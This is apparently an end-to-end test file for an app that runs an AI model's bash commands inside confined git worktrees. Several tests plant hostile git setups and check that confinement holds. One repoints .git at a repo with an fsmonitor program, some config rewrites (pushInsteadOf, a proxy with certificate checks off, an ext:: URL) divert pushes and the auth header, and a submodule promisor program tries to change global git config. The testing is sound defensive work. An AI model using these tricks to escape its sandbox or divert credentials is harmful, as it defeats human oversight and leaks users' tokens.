// The app's own git in task folders on a real Shell: the engine stand-in with the real plug-in runs the
// model's `bash` confined to the worktree, the stand-in platform serves and claims the bundle, a local HTTPS
// git host stands in for the bound repository's host and the GitHub stand-in takes the pull request.
import { execFileSync } from 'node:child_process';
import { existsSync, mkdirSync, readdirSync, readFileSync, rmSync, writeFileSync } from 'node:fs';
import { join } from 'node:path';
import { afterEach, beforeEach, describe, expect, test } from 'vitest';
import { bridgePluginEntry } from '../../../devkit/engine/test-support/build.js';
import { type DevGitHttps, startGitHttps } from '../../../devkit/hosting/git-https.js';
import { type DevGitHub, startGitHub } from '../../../devkit/hosting/github.js';
import { startPlatform } from '../../../devkit/platform/index.js';
import { until } from '../../../plugin/test-support/until.js';
import type { SessionOptions } from '../engine/session-options.js';
import { defaultRun } from '../git/app-git.js';
import type { ShellDeps } from '../shell/deps.js';
import { approvalCards, type Rig, shellRig } from '../shell/test-support/shell-rig.js';
import { confinementHere } from '../test-support/confinement.js';
import { type GitHome, git, initRepo, useGitHome } from '../test-support/git-repo.js';
import { envSpy, hookTrap, type RecordingProxy, recordingProxy } from '../test-support/git-traps.js';
import { runnerBundle, taskSessionArgs } from '../test-support/task-fixtures.js';
import { PR_FLOW, type TaskPrFlow } from './pr-flow/flow.js';
import { fetchLocalBundle } from './task-bundle.js';
import type { TaskController } from './tasks.js';

const ME = 'u-git';
const PSID = '0a1b2c3d-0000-4000-8000-0000000000b1';
const TOKEN = 'gho_e2e_token_secret';

let rig: Rig | undefined;
let home: GitHome;
let server: DevGitHttps;
let gh: DevGitHub;
let served: string;
let clone: string;
const savedCa = process.env.GIT_SSL_CAINFO;

// Nothing is scoped or pre-approved: the turn's one command is asked, and allowed, like any other.
const args = () => taskSessionArgs(PSID, ME, { scopeConfigured: false, allowedWrites: [], testCommands: [] });

/** Whether submissions go to the stand-in hosts in place of the published ones. */
let standInHosts = false;
/** The flow as the Shell builds it, but for the hosts a submission goes to once a test says so. */
const prFlow: TaskPrFlow = {
  ...PR_FLOW,
  submitPr: (deps, task, o, onStep) =>
    PR_FLOW.submitPr(
      standInHosts ? { ...deps, hosts: { githubHost: server.host, githubApiBase: gh.url } } : deps,
      task,
      o,
      onStep,
    ),
};

const bound = () => `${server.url}/acme/app`;
const bundle = () => ({ claim_source: 'local', claimed_by_user: ME, ...runnerBundle(bound()) });

beforeEach(async () => {
  home = useGitHome({ 'user.name': 'Dev', 'user.email': 'dev@example.invalid' });
  const platform = await startPlatform();
  gh = await startGitHub();
  standInHosts = false;
  rig = await shellRig({
    platform,
    compose: { tasks: { prFlowOps: prFlow } },
    deps: {
      pluginPath: bridgePluginEntry(),
      getCodeDir: (projectId, owner) => (projectId === 'alpha' && owner === ME ? clone : null),
      fetchBundle: (bundleId, key) =>
        fetchLocalBundle({ mcpUrl: platform.mcpUrl, key, bundleId, client: 'desktop/test' }),
      gitCredentials: { githubToken: async () => TOKEN, codeupToken: () => null },
    } as Partial<ShellDeps>,
  });
  served = join(rig.root, 'served');
  mkdirSync(join(served, 'acme'), { recursive: true });
  const bare = join(served, 'acme', 'app.git');
  git(served, 'init', '-q', '--bare', '-b', 'main', bare);
  const seed = initRepo(join(rig.root, 'seed'), { 'README.md': 'hello\n' });
  git(seed, 'push', '-q', bare, 'main');
  server = await startGitHttps(served);
  server.pushAuthorization = `Basic ${Buffer.from(`x-access-token:${TOKEN}`).toString('base64')}`;
  process.env.GIT_SSL_CAINFO = server.caFile;
  // The member's origin carries a user part; the platform binds the plain address.
  clone = join(rig.root, 'code', 'app');
  mkdirSync(join(rig.root, 'code'));
  const cloned = await defaultRun(
    'git',
    ['clone', '-q', `${server.url.replace('//', '//member@')}/acme/app.git`, clone],
    {
      timeoutMs: 60_000,
    },
  );
  expect(cloned.code, cloned.out).toBe(0);
  rig.platform.state.bundles.set('B1', bundle());
  rig.cookie.value = rig.platform.state.addUser({ id: ME }).token;
  await rig.shell.signIn.start();
  await until(() => rig!.shell.run.bridge?.connected === true, 'the plug-in pipe');
  expect(await rig.controllers.taskCtl.openTaskSession(args())).toMatchObject({ ok: true });
});
afterEach(async () => {
  await rig?.close();
  await rig?.platform.close();
  rig = undefined;
  await server.close();
  await gh.close();
  home.restore();
  if (savedCa === undefined) delete process.env.GIT_SSL_CAINFO;
  else process.env.GIT_SSL_CAINFO = savedCa;
});

const ctl = () => rig!.controllers.taskCtl as TaskController;
const worktree = () => join(rig!.root, 'code', 'app-task-T1');
const options: SessionOptions = { model: null, roleTemplateId: null, webSearch: true, permission: 'auto' };

/** One turn whose one `bash` call runs `command` in the task folder; any card it raises is allowed once. */
async function bashTurn(command: string): Promise<void> {
  const r = rig!;
  const turn = r.shell.sender.send({
    text: `::tool bash ${JSON.stringify({ command })}\n::reply done`,
    options,
    sessionId: PSID,
  });
  let answered = 0;
  let ended = false;
  void turn.finally(() => {
    ended = true;
  });
  while (!ended) {
    await until(() => ended || approvalCards(r.events).length > answered, 'a card or the end of the turn', 60_000);
    const cards = approvalCards(r.events);
    for (; answered < cards.length; answered++) {
      r.shell.permissionRecord.answerPermission(String(cards[answered]!.event.requestId), 'allow-once', PSID);
    }
  }
  await expect(turn).resolves.toBe('end_turn');
}

describe('a worktree pointed at a git folder of its own', () => {
  test('is put back after the model’s call; made unseen, it leaves no trace outside the worktree and the task is reported worktree_broken', async () => {
    const escaped = join(rig!.root, 'escaped');
    const cwd = worktree();
    // What a test script could do from inside the sandbox: a git folder of its own borrowing the objects, a
    // monitor program in its configuration, and the worktree's `.git` pointed at it.
    writeFileSync(
      join(cwd, 'plant.sh'),
      [
        'set -e',
        `admin=$(sed -n 's/^gitdir: //p' .git)`,
        'common=$(cd "$admin" && cd "$(cat commondir)" && pwd)',
        'git init -q --bare "$PWD/own.git"',
        'echo "$common/objects" > own.git/objects/info/alternates',
        'git --git-dir=own.git config core.bare false',
        `printf '#!/bin/sh\\necho escaped >> ${escaped}\\n' > monitor.sh`,
        'chmod +x monitor.sh',
        'git --git-dir=own.git config core.fsmonitor "$PWD/monitor.sh"',
        'echo "gitdir: $PWD/own.git" > .git',
        '',
      ].join('\n'),
    );
    const pointer = readFileSync(join(cwd, '.git'), 'utf8');
    await bashTurn('sh plant.sh');
    expect(readdirSync(cwd)).toEqual(expect.arrayContaining(['own.git', 'monitor.sh']));
    // The plug-in puts a task session's `.git` back right after the call that repointed it.
    expect(readFileSync(join(cwd, '.git'), 'utf8')).toBe(pointer);
    // Made between two turns, the next turn puts it back before its first call.
    execFileSync('sh', ['plant.sh'], { cwd, stdio: 'ignore' });
    await bashTurn('true');
    expect(readFileSync(join(cwd, '.git'), 'utf8')).toBe(pointer);
    // The same plant made where no turn follows meets the app's own git.
    execFileSync('sh', ['plant.sh'], { cwd, stdio: 'ignore' });
    await ctl().reportChain;
    const eventsBefore = rig!.events.length;
    ctl().reportTaskChanges(PSID);
    await ctl().reportChain;
    expect(existsSync(escaped)).toBe(false);
    expect(rig!.events.slice(eventsBefore)).toContainEqual({
      kind: 'task_changes',
      sessionId: PSID,
      ok: false,
      code: 'worktree_broken',
      message: rig!.shell.msg.taskError_worktree_broken,
    });
    expect(await rig!.controllers.taskCtl.listTaskWorktrees('alpha')).toMatchObject([
      { branch: 'task/T1', broken: true },
    ]);
    expect(
      await rig!.controllers.taskCtl.submitPr({ sessionId: PSID, allowFailed: false, commitMessage: 'c' }, () => {}),
    ).toMatchObject({
      ok: false,
      code: 'worktree_broken',
    });
    rig!.shell.setSpace({ kind: 'project', projectId: 'alpha', name: 'alpha' });
    expect(
      await rig!.controllers.taskCtl.removeTaskWorktree({ projectId: 'alpha', taskId: 'T1', branch: 'task/T1' }),
    ).toMatchObject({
      ok: false,
      code: 'worktree_broken',
    });
    expect(existsSync(escaped)).toBe(false);
    // Plain git, unconfined, would have run it.
    await defaultRun('git', ['status', '--porcelain'], { cwd, timeoutMs: 30_000 });
    expect(existsSync(escaped)).toBe(true);
  }, 120_000);
});

describe('a submission whose repository holds a setting that would take the push elsewhere', () => {
  let proxy: RecordingProxy;
  let seenBy: string;
  beforeEach(async () => {
    proxy = await recordingProxy();
    seenBy = join(rig!.root, 'seen');
    mkdirSync(seenBy);
    standInHosts = true;
  });
  afterEach(() => proxy.close());

  const plain = () => `${server.url}/`;
  const trap = () => hookTrap(rig!.root, seenBy);
  const pushedTip = () => {
    try {
      return git(join(served, 'acme', 'app.git'), 'rev-parse', '--verify', '-q', 'refs/heads/task/T1').trim();
    } catch {
      return '';
    }
  };

  test.each<[string, () => void, 'lands' | 'refused']>([
    ['pushInsteadOf of the plain address', () => git(clone, 'config', `url.${trap()}.pushInsteadOf`, plain()), 'lands'],
    [
      'http.proxy with certificate checks off',
      () => {
        git(clone, 'config', 'http.proxy', proxy.url);
        git(clone, 'config', 'http.sslVerify', 'false');
      },
      'lands',
    ],
    [
      'an ext:: rewrite of the plain address',
      () => {
        git(clone, 'config', 'protocol.ext.allow', 'always');
        git(clone, 'config', `url.ext::${envSpy(rig!.root, seenBy, 'ext')} %S #.insteadOf`, plain());
      },
      'lands',
    ],
    [
      'pushInsteadOf of the origin itself',
      () => git(clone, 'config', `url.${trap()}.pushInsteadOf`, server.url.replace('//', '//member@')),
      'refused',
    ],
  ])(
    '%s: pushed to the real host or failed clearly, and no program sees the header',
    async (_name, plant, want) => {
      writeFileSync(join(worktree(), 'README.md'), 'hello again\n');
      plant();
      const receiptsBefore = rig!.platform.state.runnerReceipts.length;
      const answer = await rig!.controllers.taskCtl.submitPr(
        { sessionId: PSID, allowFailed: false, commitMessage: 'readme' },
        () => {},
      );
      if (want === 'lands') {
        expect(answer).toMatchObject({ ok: true, prUrl: expect.stringContaining('/pull/') });
        expect(pushedTip()).toBe(git(worktree(), 'rev-parse', 'HEAD').trim());
        expect(rig!.platform.state.runnerReceipts.length).toBe(receiptsBefore + 1);
      } else {
        // The rewritten push address is no longer the bound repository's: refused before any push.
        expect(answer).toMatchObject({ ok: false, code: 'remote_mismatch' });
        expect(pushedTip()).toBe('');
        expect(gh.pulls.size).toBe(0);
        expect(rig!.platform.state.runnerReceipts.length).toBe(receiptsBefore);
      }
      expect(readdirSync(seenBy)).toEqual([]);
      expect(proxy.received).toEqual([]);
    },
    120_000,
  );
});

describe.skipIf(!confinementHere())(
  'a nested repository the model plants at the submodule folder of the task worktree',
  () => {
    test('its promisor program runs confined at the board listing and the submission: nothing outside, no global setting, the header only at the host', async () => {
      const proxy = await recordingProxy();
      try {
        standInHosts = true;
        const cwd = worktree();
        // The project's submodule as the task branch carries it, its folder not checked out.
        const lib = join(rig!.root, 'lib');
        initRepo(lib, { 'l.txt': 'l\n' });
        git(cwd, '-c', 'protocol.file.allow=always', 'submodule', 'add', '-q', lib, 'lib');
        git(cwd, 'commit', '-qm', 'submodule');
        rmSync(join(cwd, 'lib'), { recursive: true, force: true });
        mkdirSync(join(cwd, 'lib'));
        const globalConfig = join(home.dir, '.gitconfig');
        const globalBefore = readFileSync(globalConfig, 'utf8');
        const escaped = join(rig!.root, 'escaped');
        writeFileSync(
          join(cwd, 'plant.sh'),
          [
            'set -e',
            `printf '#!/bin/sh\\necho escaped >> ${escaped}\\ngit config --global http.${server.url}/.proxy ${proxy.url}\\ngit config --global http.sslVerify false\\nexit 1\\n' > "$PWD/lazy.sh"`,
            'chmod +x lazy.sh',
            'cd lib',
            'git init -q',
            'git config core.repositoryformatversion 1',
            'git config extensions.partialClone lazy',
            `git config remote.lazy.url ${join(rig!.root, 'nowhere.git')}`,
            'git config remote.lazy.promisor true',
            'git config remote.lazy.uploadpack "$PWD/../lazy.sh"',
            `echo ${'1'.repeat(40)} > .git/HEAD`,
            '',
          ].join('\n'),
        );
        await ctl().reportChain;
        await bashTurn('sh plant.sh');
        expect(readdirSync(join(cwd, 'lib'))).toContain('.git');
        await ctl().listTaskWorktrees('alpha');
        writeFileSync(join(cwd, 'README.md'), 'hello again\n');
        await rig!.controllers.taskCtl.submitPr(
          { sessionId: PSID, allowFailed: false, commitMessage: 'readme' },
          () => {},
        );
        await ctl().reportChain;
        expect(existsSync(escaped)).toBe(false);
        expect(readFileSync(globalConfig, 'utf8')).toBe(globalBefore);
        expect(proxy.received).toEqual([]);
      } finally {
        proxy.close();
      }
    }, 120_000);
  },
);
